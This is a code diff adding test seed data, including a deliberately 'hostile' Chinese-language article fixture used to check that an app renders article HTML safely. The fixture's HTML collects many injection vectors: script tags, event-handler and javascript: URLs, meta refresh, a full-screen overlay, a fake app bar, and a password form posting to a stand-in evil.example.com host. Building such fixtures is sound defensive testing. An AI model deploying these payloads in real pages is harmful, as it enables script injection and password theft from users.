@@ -108,6 +108,39 @@ function article(
   };
 }
 
+/** The id of the article whose HTML tries everything an article must not do. */
+export const HOSTILE_ARTICLE_ID = 181;
+
+/** HTML that would run code, navigate, load foreign pages or cover the app if it were shown as it is. */
+export function hostileArticleHtml(): string {
+  const evil = 'https://evil.example.com';
+  return [
+    '<h3>富文本显示测试</h3>',
+    '<p>本文用于检查文章是否被安全显示。</p>',
+    "<script>window.__hostile = 'script'</script>",
+    `<img src="${evil}/x.png" onerror="window.__hostile = 'onerror'" alt="外部图片">`,
+    `<img src="javascript:window.__hostile = 'img-js'" alt="脚本图片">`,
+    `<img src="data:image/svg+xml,%3Csvg xmlns='http://www.w3.org/2000/svg'%3E%3C/svg%3E" alt="内嵌图片">`,
+    `<a href="javascript:window.__hostile = 'js-url'">脚本链接</a>`,
+    `<a href="${evil}/phish" target="_blank" rel="opener">外部链接</a>`,
+    `<meta http-equiv="refresh" content="0;url=${evil}/refresh">`,
+    `<base href="${evil}/">`,
+    '<style>.app-bar, .tab-bar { display: none !important; } body { background: red; }</style>',
+    '<div style="position: fixed; inset: 0; z-index: 2147483647; background: rgba(255, 0, 0, 0.9)">',
+    '<p>遮罩层：覆盖整个屏幕</p></div>',
+    '<div class="app-bar" role="button" aria-label="返回" data-testid="hostile-bar">伪造的标题栏</div>',
+    `<form action="${evil}/steal" method="post"><input name="password" placeholder="请输入密码">`,
+    '<button type="submit">提交</button></form>',
+    `<iframe src="${evil}/frame"></iframe>`,
+    `<object data="${evil}/object"></object><embed src="${evil}/embed">`,
+    `<svg><script>window.__hostile = 'svg'</script><a href="${evil}/svg"><text>SVG</text></a></svg>`,
+    `<details open ontoggle="window.__hostile = 'toggle'"><summary>详情</summary>内容</details>`,
+    `<video src="${evil}/v.mp4" autoplay onplay="window.__hostile = 'video'"></video>`,
+    '<div popover id="hostile-popover">弹出层</div>',
+    '<p>正文结束。</p>',
+  ].join('');
+}
+
 /** The activities reply's entries: at least one of each `ActivityType`. */
 export function seedActivities(): ActivityRecord[] {
   return [
@@ -256,6 +289,16 @@ export function seedArticles(): Article[] {
       '底部漏水多为密封圈老化；水箱漏水多为进水阀或排水阀损坏。',
       '更多维修技巧请见<a href="https://www.example.com/repair">维修手册</a>。',
     ]),
+    {
+      header: {
+        id: HOSTILE_ARTICLE_ID,
+        createTime: '2024-03-08 09:00:00',
+        author: AUTHOR,
+        title: '富文本显示测试',
+        updateTime: '2024-03-08 09:00:00',
+      },
+      html: hostileArticleHtml(),
+    },
     article(901, '法律声明及隐私政策', '2024-01-01 09:00:00', [
       '全乐重视您的个人信息保护。我们仅在提供服务所必需的范围内收集您的位置、照片与联系方式。',
       '未经您的同意，我们不会向第三方提供您的个人信息。',
@@ -333,7 +376,7 @@ export function seedSubjectArticles(): Record<string, number[]> {
     WORKER_INDEX_BOND: [131, 132],
     WORKER_HELP_ORDER: [123, 124, 111],
     WORKER_HELP_WALLET: [141, 142],
-    WORKER_HELP_ACCOUNT: [151],
+    WORKER_HELP_ACCOUNT: [151, HOSTILE_ARTICLE_ID],
     WORKER_COLLEGE_INSTALL: [161, 102],
     WORKER_COLLEGE_REPAIR: [171],
   };
